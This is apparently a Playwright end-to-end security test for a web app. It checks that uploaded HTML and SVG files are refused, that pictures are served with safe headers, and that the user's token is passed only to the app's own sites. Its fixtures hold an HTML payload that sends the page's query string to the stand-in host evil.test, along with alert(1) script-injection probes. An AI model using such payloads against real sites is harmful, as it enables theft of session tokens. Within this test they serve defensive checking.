import type { Page } from '@playwright/test'
import { readSettings, siteOrigins } from '../src/config/settings'
import { escape } from '../src/common/escape'
import { fixtureUser } from '../sandbox/handlers/user'
import { loadEnv } from '../sandbox/env'
import { expect, expectTop, loadApp, signIn, test } from './kit'

type Address = (route: string, rawQuery?: string) => string

const s = readSettings(loadEnv())
const user = fixtureUser('withMobile')
const token = String(user.token)

/** Uploads as anyone can, from a page of the app's origin: no signature, no token. */
function upload(page: Page, file: { body: string | null; type: string; name: string }) {
  return page.evaluate(
    async ({ api, body, type, name }) => {
      const blob = body === null ? await (await fetch('/static/logo.png')).blob() : new Blob([body], { type })
      const form = new FormData()
      form.append('file', new File([blob], name, { type }))
      const res = await fetch(api + 'upload/upload', { method: 'POST', body: form })
      return { status: res.status, reply: (await res.json()) as { ret: number; msg: string; data?: { file: string } } }
    },
    { api: s.apiBase, ...file },
  )
}

/** The address the invitation page's web view was given, opened by a launch link with `webUrl`. */
async function invitationAddress(page: Page, address: Address, webUrl: string): Promise<string | null> {
  await loadApp(page, address('pages/web-view/share', 'webUrl=' + escape(webUrl)))
  await expectTop(page, 'pages/web-view/share', 'the invitation page')
  const frame = page.locator('[data-childview="share.html"] .mv-webframe')
  await expect(frame).toHaveAttribute('data-web-url', /./)
  return frame.getAttribute('data-web-url')
}

test('the token road: uploaded pages are refused, pictures come from the picture store, the token stays on the sites', async ({ page, address, shot }) => {
  await signIn(page, user)
  const violations: string[] = []
  page.on('console', (m) => {
    if (m.type() === 'error' && m.text().includes('Content Security Policy')) violations.push(m.text())
  })
  await loadApp(page, address('pages/index/index'))
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy ?? '').toMatch(/script-src 'self';/)

  for (const f of [
    { body: '<!doctype html><script>fetch("//evil.test/?"+location.search)</script>', type: 'text/html', name: 'steal.html' },
    { body: '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>', type: 'image/svg+xml', name: 'steal.svg' },
    { body: '<!doctype html><script>alert(1)</script>', type: 'image/png', name: 'steal.png' },
  ]) {
    const { status, reply } = await upload(page, f)
    expect(status, f.name).toBe(200)
    expect(reply.ret, f.name).toBe(0)
    expect(reply.msg, f.name).toBeTruthy()
  }
  const picture = await upload(page, { body: null, type: 'image/png', name: 'logo.png' })
  expect(picture.reply.ret).toBe(1)
  const file = picture.reply.data!.file
  expect(file.startsWith(s.pictureSite + '/uploads/'), file).toBe(true)

  const viewer = await page.context().newPage()
  const served = await viewer.goto(file)
  expect(served?.status()).toBe(200)
  expect(served?.headers()['content-type']).toBe('image/png')
  expect(served?.headers()['x-content-type-options']).toBe('nosniff')
  expect(served?.headers()['content-security-policy']).toBe('sandbox')
  await viewer.close()

  // The road itself: a launch link naming the invitation page with a foreign webUrl.
  for (const foreign of [s.apiBase + 'uploads/steal.html', file]) {
    expect(await invitationAddress(page, address, foreign), 'no token on ' + foreign).toBe(foreign)
  }
  violations.length = 0
  const own = s.mobileSite + '/honor/invite?sc=invite&close=share'
  expect(await invitationAddress(page, address, own)).toBe(own + '&token=' + token)
  const frame = page.locator('[data-childview="share.html"] iframe')
  await expect(frame).toHaveAttribute('src', /./)
  expect(siteOrigins(s)).toContain(new URL((await frame.getAttribute('src')) ?? '').origin)
  await expect(page.frameLocator('[data-childview="share.html"] iframe').locator('[data-page="honor-invite"]')).toBeVisible()
  expect(violations, 'the own page loads within the policy').toEqual([])
  await shot('security-invitation-own-site')
})
